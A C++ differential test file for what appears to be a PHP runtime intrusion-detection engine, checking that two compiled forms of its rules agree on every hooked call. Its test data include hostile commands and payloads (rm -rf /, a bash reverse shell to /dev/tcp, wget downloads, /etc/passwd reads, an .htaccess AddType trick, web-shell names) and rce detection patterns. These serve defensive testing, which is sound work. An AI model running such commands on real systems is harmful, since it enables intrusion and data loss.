// The two forms of the same rule sources agree: random sources within what
// mkpd carries and random traces of hooked calls, both forms built with the
// real tool, every call judged by the storage engine (the fast list checks
// as the host runs them, then tavo_check_chain) and by the pattern database
// (tavo_pd_database_check) through the public header, the result records
// compared call by call. A disagreement prints the smallest source and trace
// that still show it. The sources hold every list file: rce patterns with
// and without the log flag, black-listed domains, functions that name them
// in params_pattern_list (some with a lower-case letter, which a mark
// changes), and danger files with false-positive exceptions; a second test
// replays generated sources with one false-positive rule per ten rules, a
// third conditions that Hyperscan takes only in another form, a fourth the
// default rule set with calls of every hooked function, a fifth detections
// whose first bytes a plain reading of their text gets wrong, judged also
// by the storage walked without its rule index.
//
// Excluded from the comparison, as the README says: the marking of the
// call's letter in later calls (each call gets its own fresh copy of the
// history), the script-rules fallback (no per-script rules are made here),
// the mark a rule with danger files leaves when one of its exceptions drops
// it (the rules with danger files come last, their detections blind to the
// letter's case).
//
// TAVO_DIFFERENTIAL_SEEDS=N runs N seeds instead of the fixed set
// (scripts/mkpd-differential.sh).
#include <gtest/gtest.h>

#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <map>
#include <random>
#include <sstream>
#include <string>
#include <vector>

#include "cli_support.h"
#include "first_byte_index.h"
#include "generated_sources.h"
#include "tricky_detections.h"
#include "tavo_storage.h"

namespace {

using tavo_test::run_tool;
using tavo_test::TempDir;
using tavo_test::write_file;

using result_record = tavo_recognizer_result;

struct function_letter {
    const char* name;
    char letter;
};
// mkbin wants system, include and fopen hooked.
const function_letter FUNCTIONS[] = {{"eval", 'E'}, {"system", 'S'},    {"fopen", 'F'}, {"mail", 'M'},
                                     {"include", 'I'}, {"curl_exec", 'c'}, {"exec", 'x'}};
constexpr unsigned FUNCTION_COUNT = sizeof FUNCTIONS / sizeof FUNCTIONS[0];
const char* const SCRIPTS[] = {"/w/a/x.php", "/w/b/y.php", "/w/c.php", "/w/up/upload7.php"};
const char* const PARAMS[] = {"rm -rf /", "ls", "/etc/passwd", "w", "r", "x.phtml", "wget http://e", "",
                              "http://evil.example/x", "https://www.evil.example:8080/p", "evil.example.org",
                              "/w/up/shell.php", "b64:", "base64_decode(x)"};
constexpr unsigned PARAM_COUNT = sizeof PARAMS / sizeof PARAMS[0];
// The list files: rce patterns with and without the log flag, some texts
// matched by one of each in either order ("wget http://e" logs first,
// "rm -rf /" blocks first); a domain; the functions that name the lists;
// danger file names.
const char* const LIST_FILES[][2] = {
    {"rce_patterns_list",
     "1|log|wget\\s\n2|block|rm\\s\n3|kill|.*passwd\n4|log|base64_decode\\(\n5|block|.*(?:wget|base64_decode)\n"
     "6|log|rm -rf\n"},
    {"black_urls_list", "evil.example\n"},
    {"params_pattern_list",
     "curl_exec: black_urls_list\nexec: rce_patterns_list\nsystem: rce_patterns_list, black_urls_list\n"},
    {"suspicious_files_list.up", "shell.php\nx.phtml\n"},
};

struct call {
    int function;
    std::string text;
    std::vector<std::string> params;
    int script, level, group_id;
};

struct scenario {
    std::string header;              // everything before the rules
    std::vector<std::string> rules;  // one "- rule:" entry each
    std::vector<call> trace;

    std::vector<std::string> danger;  // rules with danger files, tried last
    std::string sources() const {
        std::string s = header + "rules:\n";
        for (const std::string& r : rules) s += r;
        for (const std::string& r : danger) s += r;
        return s;
    }
};

template <typename T>
const T& pick(std::mt19937& rng, const std::vector<T>& v) {
    return v[rng() % v.size()];
}

std::string letters_expression(std::mt19937& rng) {
    const std::vector<std::string> parts = {"E\\|", "S\\|", "F\\|", "M\\|",     "I\\|",
                                            "c\\|", "C\\|", "x\\|", "X\\|", "[A-Z]\\|", "(?:[A-Za-z]\\|)*"};
    std::string e;
    for (int n = 1 + static_cast<int>(rng() % 3); n > 0; --n) e += pick(rng, parts);
    return e;
}

scenario generate(uint32_t seed) {
    std::mt19937 rng(seed);
    scenario s;
    s.header = "preffix:\n";
    for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
    s.header += "signs: 5\nfp_rules:\n";
    const char* const fp_files[] = {"a/x.php", "b/y.php", "up/upload7.php"};
    for (int i = 1; i <= 3; ++i)
        s.header += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " + fp_files[i % 3] +
                    "\n      detection: '" + letters_expression(rng) + "'\n";
    s.header += "rules_group:\n";
    for (int g = 1; g <= 3; ++g)
        s.header += "  - group:\n      group_id: " + std::to_string(g) + "\n      group_name: g\n      enabled: " +
                    (rng() % 3 != 0 ? "yes" : "no") + "\n";
    const std::vector<std::string> conditions = {"s:rm ", "s:/etc/", "r:^w", "r:http", "s:x.", "r:^$"};
    for (int i = 0, n = 1 + static_cast<int>(rng() % 8); i < n; ++i) {
        std::string r = "  - rule:\n      id: " + std::to_string(100 + i) + "\n      description: d" +
                        std::to_string(i) + "\n";
        switch (rng() % 3) {
            case 0: r += "      detection: 'r:" + letters_expression(rng) + "'\n"; break;
            case 1: r += std::string("      detection: 's:") + FUNCTIONS[rng() % FUNCTION_COUNT].letter + "|'\n"; break;
            default: r += std::string("      detection: 'c:") + FUNCTIONS[rng() % FUNCTION_COUNT].letter + "'\n"; break;
        }
        if (rng() % 2) r += std::string("      funcname: ") + FUNCTIONS[rng() % FUNCTION_COUNT].name + "\n";
        if (rng() % 4 == 0) r += "      check_buf: '" + pick(rng, conditions) + "'\n";
        if (rng() % 6 == 0) r += "      file_op_name: '" + pick(rng, conditions) + "'\n";
        if (rng() % 6 == 0) r += "      file_op_content: '" + pick(rng, conditions) + "'\n";
        if (rng() % 5 == 0) r += "      check_ext: '.phtml'\n";
        if (rng() % 5 == 0) r += rng() % 2 ? "      script_ext: 't:c.php'\n" : "      script_ext: 'r:upload[0-9]'\n";
        if (rng() % 4 == 0) r += "      check_fp: no\n";
        else if (rng() % 3 == 0) r += "      check_fp_list: " + std::to_string(1 + rng() % 3) + "\n";
        if (rng() % 6 == 0) r += "      check_mail: 1\n";
        if (rng() % 8 == 0) r += "      check_block: yes\n";
        r += "      level: " + std::to_string(rng() % 3) + "\n";
        r += "      group_id: " + std::to_string(1 + rng() % 2) + "\n";
        const char* const actions[] = {"LOG", "BLOCK", "KILL", ""};
        if (const char* a = actions[rng() % 4]; a[0] != '\0') r += std::string("      action: ") + a + "\n";
        s.rules.push_back(r);
    }
    // Rules with danger files, in the last group: a detection blind to the
    // case of the call's letter, global or own exceptions.
    for (int i = 0, n = static_cast<int>(rng() % 3); i < n; ++i) {
        std::string r = "  - rule:\n      id: " + std::to_string(200 + i) + "\n      description: danger" +
                        std::to_string(i) + "\n      detection: 'r:[A-Za-z]\\|" +
                        (rng() % 2 ? letters_expression(rng) : std::string()) + "'\n      danger_files: up\n";
        if (rng() % 2) r += std::string("      funcname: ") + FUNCTIONS[rng() % FUNCTION_COUNT].name + "\n";
        if (rng() % 3 == 0) r += "      check_fp_list: " + std::to_string(1 + rng() % 3) + "\n";
        r += "      group_id: 3\n";
        if (rng() % 2) r += "      action: BLOCK\n";
        s.danger.push_back(r);
    }
    std::string history;
    for (int i = 0, n = 2 + static_cast<int>(rng() % 6); i < n; ++i) {
        call c;
        c.function = static_cast<int>(rng() % FUNCTION_COUNT);
        history = std::string(1, FUNCTIONS[c.function].letter) + "|" + history;
        c.text = history;
        for (int p = static_cast<int>(rng() % 3); p > 0; --p) c.params.push_back(PARAMS[rng() % PARAM_COUNT]);
        c.script = static_cast<int>(rng() % 4);
        c.level = rng() % 4 == 0 ? static_cast<int>(rng() % 3) : 0;
        c.group_id = rng() % 4 == 0 ? 2 : 0;
        s.trace.push_back(c);
    }
    return s;
}

std::string describe(const result_record& r) {
    std::ostringstream o;
    o << "detected " << r.detected << " kind " << r.kind << " rule " << r.rule_id << " hint " << r.action_hint
      << " description " << (r.description ? r.description : "(none)") << " recognizer "
      << (r.recognizer ? r.recognizer : "(none)");
    return o.str();
}

std::string describe(const call& c) {
    std::string s = std::string(FUNCTIONS[c.function].name) + " \"" + c.text + "\" script " + SCRIPTS[c.script] +
                    " level " + std::to_string(c.level) + " group " + std::to_string(c.group_id) + " params";
    for (const std::string& p : c.params) s += " \"" + p + "\"";
    return s;
}

// The first call on which the two forms disagree, as a text; "" when they
// agree on every call; "build: ..." when a form cannot be had.
// The verdicts of both engines on one call, from the same registry and
// script; "" when they agree.
std::string compare_call(const char* function, const std::string& text, const std::vector<std::string>& params,
                         const void* descriptor, int level, int group_id) {
    result_record a, b;
    std::string text_a = text, text_b = text;
    tavo_free_func_params_new();
    for (const std::string& p : params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
    tavo_reset_logger_rce();
    // As the host does: the fast list checks mark the call's letter.
    char info[3];
    if (tavo_is_function_hooked(function, info) != nullptr)
        tavo_param_check(text_a.data(), nullptr, static_cast<int>(tavo_get_params_flags(info)));
    tavo_check_chain(0, &a, 0, function, text_a.data(), text_a.size(), level, group_id);
    tavo_free_func_params_new();
    for (const std::string& p : params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
    tavo_reset_logger_rce();
    tavo_pd_database_check(&b, descriptor, text_b.data(), text_b.size(), 0, level, group_id);
    tavo_reset_logger_rce();
    const bool same = a.detected == b.detected && a.kind == b.kind && a.rule_id == b.rule_id &&
                      a.action_hint == b.action_hint && (a.description == nullptr) == (b.description == nullptr) &&
                      (a.description == nullptr || std::strcmp(a.description, b.description) == 0) &&
                      (a.recognizer == nullptr) == (b.recognizer == nullptr) &&
                      (a.recognizer == nullptr || std::strcmp(a.recognizer, b.recognizer) == 0);
    return same ? "" : "\n  storage:  " + describe(a) + "\n  database: " + describe(b);
}

// Both forms of the sources in dir built; the storage attached through an
// install root without the database, the database mapped beside it, its
// descriptors by name. "" or why not.
std::string attach_both(const TempDir& dir, std::map<std::string, const void*>* descriptors) {
    const auto pd = run_tool(dir.path(), {"mkpd"});
    if (pd.status != 0) return "build: mkpd failed: " + pd.err;
    const auto bin = run_tool(dir.path(), {"mkbin"});
    if (bin.status != 0) return "build: mkbin failed: " + bin.out + bin.err;
    std::rename(dir.file(".rules.v2").c_str(), dir.file("pd.v2").c_str());
    write_file(dir.file(".tavo-lock"), "");
    if (tavo_set_install_root((dir.path() + "/").c_str()) != 0 || tavo_make_global_copy(nullptr) != 0)
        return "build: the storage does not attach";
    const std::string pd_path = dir.file("pd.v2");
    tavo_pd_set_v2_database_paths(pd_path.c_str(), pd_path.c_str());
    if (tavo_pd_database_init() != 1) return "build: the database does not attach";
    static std::map<std::string, const void*>* target;
    target = descriptors;
    descriptors->clear();
    tavo_pd_database_func_foreach([](const char* n, const char*, int, int, const void* d) { (*target)[n] = d; });
    return "";
}

void detach_both() {
    tavo_set_cur_php_fname(nullptr, nullptr, 1);
    tavo_free_func_params_new();
    tavo_pd_database_deinit();
    tavo_pd_set_v2_database_paths("", "");
    tavo_free_global_copy();
}

std::string first_disagreement(const scenario& s) {
    TempDir dir;
    write_file(dir.file("rules.yaml"), s.sources());
    for (const auto& [name, text] : LIST_FILES) write_file(dir.file(name), text);
    std::map<std::string, const void*> descriptors;
    std::string found = attach_both(dir, &descriptors);
    for (std::size_t i = 0; i < s.trace.size() && found.empty(); ++i) {
        const call& c = s.trace[i];
        tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
        const std::string d = compare_call(FUNCTIONS[c.function].name, c.text, c.params,
                                           descriptors[FUNCTIONS[c.function].name], c.level, c.group_id);
        if (!d.empty()) found = "call " + std::to_string(i) + ": " + describe(c) + d;
    }
    detach_both();
    return found;
}

// Drops rules, then calls, while the disagreement stays.
scenario smallest(scenario s) {
    for (bool shrunk = true; shrunk;) {
        shrunk = false;
        for (std::size_t i = 0; i < s.rules.size() && s.rules.size() > 1; ++i) {
            scenario t = s;
            t.rules.erase(t.rules.begin() + static_cast<long>(i));
            const std::string d = first_disagreement(t);
            if (!d.empty() && d.rfind("build:", 0) != 0) {
                s = t;
                shrunk = true;
                --i;
            }
        }
        for (std::size_t i = 0; i < s.trace.size() && s.trace.size() > 1; ++i) {
            scenario t = s;
            t.trace.erase(t.trace.begin() + static_cast<long>(i));
            if (!first_disagreement(t).empty()) {
                s = t;
                shrunk = true;
                --i;
            }
        }
    }
    return s;
}

TEST(MkpdDifferential, BothFormsGiveTheSameVerdictOnEveryCall) {
    uint32_t seeds = 40;
    if (const char* n = std::getenv("TAVO_DIFFERENTIAL_SEEDS")) seeds = static_cast<uint32_t>(std::strtoul(n, nullptr, 10));
    for (uint32_t seed = 1; seed <= seeds; ++seed) {
        const scenario s = generate(seed);
        const std::string d = first_disagreement(s);
        if (d.empty()) continue;
        const scenario m = d.rfind("build:", 0) == 0 ? s : smallest(s);
        std::string trace;
        for (const call& c : m.trace) trace += "  " + describe(c) + "\n";
        ADD_FAILURE() << "seed " << seed << ": " << first_disagreement(m) << "\nrules.yaml:\n"
                      << m.sources() << "trace:\n"
                      << trace;
        return;
    }
}

// The database's verdict on call c, through the descriptors of an attached
// pair.
result_record database_verdict(const call& c, const std::map<std::string, const void*>& descriptors) {
    tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
    tavo_free_func_params_new();
    for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
    tavo_reset_logger_rce();
    const auto found = descriptors.find(FUNCTIONS[c.function].name);
    std::string text = c.text;
    result_record r;
    tavo_pd_database_check(&r, found != descriptors.end() ? found->second : nullptr, text.data(), text.size(), 0, 0,
                           0);
    return r;
}

// The cases that once differed, each on its own: a rule that sees the mark
// of a black-listed domain, an rce pattern whose log flag makes the verdict
// internal, and a rule with danger files whose exception matches the
// unmarked call text only.
TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
    scenario s;
    s.header = "preffix:\n";
    for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
    s.header +=
        "fp_rules:\n  - fp_rule:\n      fp_id: 1\n      filename: up/upload7.php\n      detection: 'X\\|'\n"
        "  - fp_rule:\n      fp_id: 2\n      filename: a/x.php\n      detection: 'x\\|'\n"
        "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n";
    s.rules = {"  - rule:\n      id: 300\n      detection: 'r:C\\|'\n      funcname: curl_exec\n      group_id: 1\n"
               "      action: BLOCK\n",
               "  - rule:\n      id: 301\n      detection: 'r:X\\|'\n      funcname: exec\n      group_id: 1\n"
               "      action: BLOCK\n",
               "  - rule:\n      id: 302\n      detection: 'r:x\\|'\n      danger_files: up\n      group_id: 1\n"
               "      action: BLOCK\n"};
    // curl_exec: a black-listed domain and not; exec: a parameter that rce
    // patterns with and without the log flag match, the one with it first in
    // the list, then the other way round, and none (the danger rule then);
    // a first parameter that blocks before a second that logs.
    s.trace = {{5, "c|", {"https://www.evil.example/raw/x8Yq2"}, 3, 0, 0},
               {5, "c|", {"https://example.org/"}, 3, 0, 0},
               {6, "x|", {"wget http://e"}, 0, 0, 0},
               {6, "x|", {"rm -rf /"}, 0, 0, 0},
               {6, "x|", {"x wget", "wget http://e"}, 0, 0, 0},
               {6, "x|E|", {"/w/up/shell.php"}, 3, 0, 0},
               {6, "x|E|", {"/w/up/shell.php"}, 0, 0, 0}};
    EXPECT_EQ(first_disagreement(s), "");
    // The calls judged as the storage judges them, checked by hand too.
    TempDir dir;
    write_file(dir.file("rules.yaml"), s.sources());
    for (const auto& [name, text] : LIST_FILES) write_file(dir.file(name), text);
    std::map<std::string, const void*> descriptors;
    ASSERT_EQ(attach_both(dir, &descriptors), "");
    struct expected {
        int32_t rule;
        uint32_t kind;
    };
    // The danger rule marks the call before its exceptions see it: the
    // exception of upload7.php matches the marked text, that of x.php the
    // unmarked one.
    const expected verdicts[] = {{300, TAVO_KIND_COMMON}, {0, 0},  {301, TAVO_KIND_INTERNAL},
                                 {301, TAVO_KIND_COMMON}, {301, TAVO_KIND_COMMON}, {0, 0}, {302, TAVO_KIND_COMMON}};
    for (std::size_t i = 0; i < s.trace.size(); ++i) {
        SCOPED_TRACE(describe(s.trace[i]));
        const result_record r = database_verdict(s.trace[i], descriptors);
        EXPECT_EQ(r.rule_id, verdicts[i].rule);
        EXPECT_EQ(r.kind, verdicts[i].kind);
    }
    tavo_reset_logger_rce();
    detach_both();
}

// Generated sources at one false-positive rule per ten rules (every list
// file, danger files, own and global exceptions) and calls of every kind the
// rules look at, from scripts that the false-positive rules name and not;
// some arguments match several rce patterns, with the log flag and without,
// in either order of the list.
TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
    TempDir dir;
    ASSERT_TRUE(tavo_test::write_generated_sources(dir.path(), {.rules = 200, .black_hosts = 200}));
    std::map<std::string, const void*> descriptors;
    const std::string built = attach_both(dir, &descriptors);
    ASSERT_EQ(built, "");
    const char* const functions[] = {"eval", "base64_decode", "include", "fopen", "system", "exec",
                                     "mail", "curl_exec", "fwrite", "assert", "passthru", "fsockopen"};
    const char* const letters = "EDIFSSMCFESC";
    const char* const args[] = {"ls -la /var/www/html", "wget http://host-3.bad-12.ru/x.sh",
                                "https://host-17.bad-411.com/raw/x8Yq2", "curl 7", "nc 12",
                                "/var/www/html/wp-content/uploads/2024/01/a.txt", "system ( chmod12", "echo 1;",
                                "r", "", "x base64_decode(wget1234", "assert(eval1234", "eval(whoami99",
                                "system(chmod1234"};
    const char* const scripts[] = {"/var/www/html/index.php", "/var/www/html/wp-content/themes/module-3/class-3.php",
                                   "/var/www/html/wp-content/plugins/module-1/class-1.php",
                                   "/var/www/html/wp-includes/module-7/class-7.php"};
    std::mt19937 rng(7);
    int disagreements = 0;
    for (int request = 0; request < 40 && disagreements < 5; ++request) {
        std::string history;
        const char* script = scripts[rng() % 4];
        tavo_set_cur_php_fname(script, nullptr, 1);
        for (int i = 0; i < 12; ++i) {
            const unsigned f = rng() % 12;
            history = std::string(1, letters[f]) + "|" + history;
            std::vector<std::string> params;
            for (int p = static_cast<int>(rng() % 3); p > 0; --p) params.push_back(args[rng() % std::size(args)]);
            const int level = static_cast<int>(rng() % 4);
            const std::string d = compare_call(functions[f], history, params, descriptors[functions[f]], level, 0);
            if (d.empty()) continue;
            ++disagreements;
            std::string shown;
            for (const std::string& p : params) shown += " \"" + p + "\"";
            ADD_FAILURE() << functions[f] << " \"" << history << "\" script " << script << " level " << level
                          << " params" << shown << d;
        }
    }
    detach_both();
}

}  // namespace

// Conditions Hyperscan cannot take as they are (a lookbehind, a negative
// lookahead) are found in another form and confirmed by PCRE; several rules
// share a letter, so the bits of the conditions are ordered after every
// detection's. Each call is judged by both forms and by hand.
TEST(MkpdDifferential, ConditionsInEveryFormSetTheirOwnBits) {
    scenario s;
    s.header = "preffix:\n";
    for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
    s.header += "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n";
    auto rule = [](int id, const char* detection, const char* function, const std::string& conditions) {
        return "  - rule:\n      id: " + std::to_string(id) + "\n      detection: '" + detection +
               "'\n      funcname: " + function + "\n" + conditions + "      group_id: 1\n      action: BLOCK\n";
    };
    s.rules = {
        rule(400, "c:E", "eval", "      check_buf: 'r:(?<![\\w$>])(?:system|exec)\\s*\\(\\s*[$\"]'\n"),
        rule(401, "c:F", "fopen",
             "      file_op_name: 'r:(?:^|/)up/.*\\.(?i:jpe?g|txt)$'\n      file_op_content: 'r:^[wax]|\\+'\n"),
        rule(402, "c:S", "system", "      check_buf: 'r:\\bsh\\s+-i\\b'\n"),
        rule(403, "c:S", "system", "      check_buf: 'r:^(?:25|587)$'\n      script_ext: 'r:^(?!.*upload)'\n"),
        rule(404, "c:S", "system", "      script_ext: 'r:/up/'\n"),
    };
    // eval, fopen, system by their place in FUNCTIONS; scripts by theirs.
    s.trace = {{0, "E|", {"system(\"id\");"}, 0, 0, 0},
               {0, "E|", {"mysystem(\"id\");"}, 0, 0, 0},
               {2, "F|", {"/w/up/a.JPG", "w"}, 0, 0, 0},
               {2, "F|", {"/w/up/a.JPG", "r"}, 0, 0, 0},
               {2, "F|", {"/w/up/a.php", "w"}, 0, 0, 0},
               {1, "S|", {"sh -i"}, 0, 0, 0},
               {1, "S|", {"bash -i"}, 0, 0, 0},
               {1, "S|", {"587"}, 2, 0, 0},
               {1, "S|", {"587"}, 3, 0, 0},
               {1, "S|", {"ls"}, 2, 0, 0}};
    const int32_t verdicts[] = {400, 0, 401, 0, 0, 402, 0, 403, 404, 0};
    EXPECT_EQ(first_disagreement(s), "");
    TempDir dir;
    write_file(dir.file("rules.yaml"), s.sources());
    std::map<std::string, const void*> descriptors;
    ASSERT_EQ(attach_both(dir, &descriptors), "");
    for (std::size_t i = 0; i < s.trace.size(); ++i) {
        SCOPED_TRACE(describe(s.trace[i]));
        EXPECT_EQ(database_verdict(s.trace[i], descriptors).rule_id, verdicts[i]);
    }
    tavo_reset_logger_rce();
    detach_both();
}

// The default rule set (rules/) in both forms, and calls of every hooked
// function with the kinds of parameters and scripts its rules look at:
// commands and code, upload, cache and temporary paths, written contents,
// open modes, ports and hosts, from scripts of the application, of a mailer,
// of upload folders and of odd names.
TEST(MkpdDifferential, DefaultRulesAgreeOnEveryCall) {
    TempDir dir;
    tavo_test::copy_dir_files(std::string(EXAMPLES_DIR) + "/../rules", dir.path());
    std::map<std::string, const void*> descriptors;
    ASSERT_EQ(attach_both(dir, &descriptors), "");
    ASSERT_FALSE(descriptors.empty());
    std::vector<std::pair<std::string, char>> functions;
    for (const auto& [name, descriptor] : descriptors) {
        char info[3] = {};
        if (tavo_is_function_hooked(name.c_str(), info) != nullptr) functions.emplace_back(name, info[0]);
    }
    ASSERT_FALSE(functions.empty());
    const char* const scripts[] = {"/srv/www/index.php",
                                   "/srv/www/wp-content/plugins/hello/hello.php",
                                   "/srv/www/wp-content/plugins/cache/store.php",
                                   "/srv/www/wp-content/uploads/2024/12/relay.php",
                                   "/srv/www/vendor/phpmailer/phpmailer/src/SMTP.php",
                                   "/srv/www/wp-admin/includes/misc.php",
                                   "/srv/www/wp-content/uploads/2024/12/logo.jpg",
                                   "/tmp/phpA1b2C3",
                                   "/srv/www/wso.php",
                                   "/srv/www/.cache.php"};
    const char* const params[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "mysystem(\"id\");", "eval($x);",
                                  "127.0.0.1", "587", "smtp.example.com:25", "tcp://mx.example.com:465", "80",
                                  "/srv/www/wp-content/cache/x.php", "/srv/www/wp-content/uploads/2024/12/x.php",
                                  "/srv/www/wp-content/uploads/2024/12/a.jpg", "/srv/www/wp-content/uploads/n.txt",
                                  "<?php return 42;", "<?= 1 ?>", "GIF89a", "w", "r", "rb", "a+", "x",
                                  "AddType application/x-httpd-php .jpg", "/srv/www/.htaccess", "/srv/www/.user.ini",
                                  "/tmp/phpA1b2C3", "/tmp/x", "php://input", "data:text/plain,1",
                                  "https://pastebin.com/raw/x", "/srv/www/c99.php", "/srv/www/a.TXT", "favicon.ico",
                                  "id | sh", "sh -i", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
                                  "wget http://e.example/x -O /tmp/x", "base64 -d", "ls -la", ""};
    const char letters[] = "EDISWNUM";
    std::mt19937 rng(11);
    int disagreements = 0;
    for (int n = 0; n < 3000 && disagreements < 5; ++n) {
        const auto& [function, letter] = functions[rng() % functions.size()];
        std::string text = std::string(1, letter) + "|";
        for (int k = static_cast<int>(rng() % 4); k > 0; --k) text += std::string(1, letters[rng() % 8]) + "|";
        std::vector<std::string> args;
        for (int p = static_cast<int>(rng() % 4); p > 0; --p) args.emplace_back(params[rng() % std::size(params)]);
        const char* script = scripts[rng() % std::size(scripts)];
        const int level = rng() % 4 == 0 ? static_cast<int>(rng() % 4) : 0;
        tavo_set_cur_php_fname(script, nullptr, 1);
        const std::string d = compare_call(function.c_str(), text, args, descriptors[function], level, 0);
        if (d.empty()) continue;
        ++disagreements;
        std::string shown;
        for (const std::string& a : args) shown += " \"" + a + "\"";
        ADD_FAILURE() << function << " \"" << text << "\" script " << script << " level " << level << " params"
                      << shown << d;
    }
    detach_both();
}

namespace {

// A YAML double-quoted scalar: the detection's bytes exactly, newlines
// included.
std::string yaml_quoted(const std::string& s) {
    std::string q = "\"";
    for (char ch : s) {
        if (ch == '\\' || ch == '"') q += '\\';
        if (ch == '\n') {
            q += "\\n";
            continue;
        }
        q += ch;
    }
    return q + "\"";
}

// Each tricky detection alone in a rule of its own sources, both forms
// built, and eval calls whose texts start with every byte the table names
// and others: the indexed storage, the storage walked without its index
// and the pattern database give the same verdict on each.
TEST(MkpdDifferential, TrickyDetectionsAgreeThreeWays) {
    const std::string firsts = "EZiDeh()ABCSx| \n";
    const char* const tails[] = {"", "|", "\\|", "|D|", "|D|x", "|E|", "D", "(h", "<", "\n|E|#\n", "E|", "CE", "\\|D"};
    for (const tavo_test::tricky_detection& c : tavo_test::TRICKY_DETECTIONS) {
        if (c.text[0] == '\0') continue;  // an empty r: detection is no detection
        SCOPED_TRACE(c.text);
        TempDir dir;
        write_file(dir.file("rules.yaml"),
                   "preffix:\n  - E: [eval]\n  - S: [system]\n  - I: [include]\n  - F: [fopen]\n"
                   "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n"
                   "rules:\n  - rule:\n      id: 700\n      detection: " +
                       yaml_quoted(std::string("r:") + c.text) +
                       "\n      group_id: 1\n      action: BLOCK\n      check_fp: no\n");
        std::map<std::string, const void*> descriptors;
        const std::string attached = attach_both(dir, &descriptors);
        // A detection the database cannot carry is judged by the storage
        // both ways only.
        const bool database = attached.find("[0252]") == std::string::npos;
        if (!database) {
            ASSERT_EQ(run_tool(dir.path(), {"mkbin"}).status, 0);
            write_file(dir.file(".tavo-lock"), "");
            ASSERT_EQ(tavo_set_install_root((dir.path() + "/").c_str()), 0);
            ASSERT_EQ(tavo_make_global_copy(nullptr), 0);
        } else {
            ASSERT_EQ(attached, "");
        }
        tavo_recognizer_result start;
        tavo_check_chain_rinit(&start, 0, 0, 0, "/w/a/x.php");  // builds the index
        ASSERT_NE(tavo::current_rule_index(), nullptr);
        tavo_set_cur_php_fname("/w/a/x.php", nullptr, 1);
        int fired = 0;
        for (int k = -1; k < static_cast<int>(firsts.size()); ++k)
            for (const char* tail : tails) {
                const std::string text = k < 0 ? std::string() : std::string(1, firsts[static_cast<std::size_t>(k)]) + tail;
                if (k < 0 && tail[0] != '\0') continue;
                SCOPED_TRACE(testing::Message() << "text " << testing::PrintToString(text));
                // Indexed storage against the database.
                if (database) {
                    EXPECT_EQ(compare_call("eval", text, {}, descriptors["eval"], 0, 0), "");
                }
                // Indexed storage against the unindexed walk.
                int32_t ids[2];
                for (bool indexed : {true, false}) {
                    tavo::tavo_decision_path.use_rule_index = indexed;
                    std::string t = text;
                    tavo_recognizer_result r;
                    tavo_check_chain(0, &r, 0, "eval", t.data(), t.size(), 0, 0);
                    ids[indexed ? 0 : 1] = r.detected != 0 ? r.rule_id : 0;
                }
                tavo::tavo_decision_path = {};
                EXPECT_EQ(ids[0], ids[1]);
                fired += ids[0] != 0;
            }
        // Each detection the database carries fires on some text, so the
        // comparison saw it fire.
        if (database && std::string(c.starts) != "") {
            EXPECT_GT(fired, 0);
        }
        detach_both();
    }
}

}  // namespace
